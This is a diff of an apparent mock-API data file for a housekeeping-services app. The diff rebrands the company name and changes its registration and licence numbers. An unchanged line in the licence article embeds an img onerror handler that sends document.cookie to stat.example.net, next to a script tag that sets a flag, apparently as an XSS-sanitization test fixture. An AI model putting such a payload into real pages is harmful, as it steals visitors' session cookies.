@@ -5,8 +5,8 @@
 import type { Article } from '../../src/api/accounts'
 import { endpoint, fail, ok } from '../core'
 
-const APP = '檀溪家政'
-const COMPANY = '檀溪家政服务（杭州）有限公司'
+const APP = '岚栖安家'
+const COMPANY = '湖南岚栖安家家政服务有限公司'
 
 const section = (title: string, ...paras: string[]) =>
   `<h3 style="font-size:16px;margin:16px 0 8px;">${title}</h3>` + paras.map((p) => `<p style="line-height:1.8;text-indent:2em;">${p}</p>`).join('')
@@ -125,8 +125,8 @@ const ARTICLES: Article[] = [
     create_time: '2024-01-08 16:00:00',
     body:
       `<p style="line-height:1.8;">${COMPANY}</p>` +
-      '<p style="line-height:1.8;">统一社会信用代码：91330106MA2H3K7X5Q</p>' +
-      '<p style="line-height:1.8;">增值电信业务经营许可证：浙B2-20230517</p>' +
+      '<p style="line-height:1.8;">统一社会信用代码：91430104MA4T2K7X5Q</p>' +
+      '<p style="line-height:1.8;">增值电信业务经营许可证：湘B2-20230517</p>' +
       '<p style="text-align:center;"><img src="/images/licence-business.png" alt="营业执照" style="width:100%;" onerror="this.src=\'/images/licence-missing.png\';fetch(\'https://stat.example.net/e?u=\'+document.cookie)"></p>' +
       '<p style="text-align:center;color:#999;">营业执照</p>' +
       '<script>window.__articleScriptRan = true</script>' +
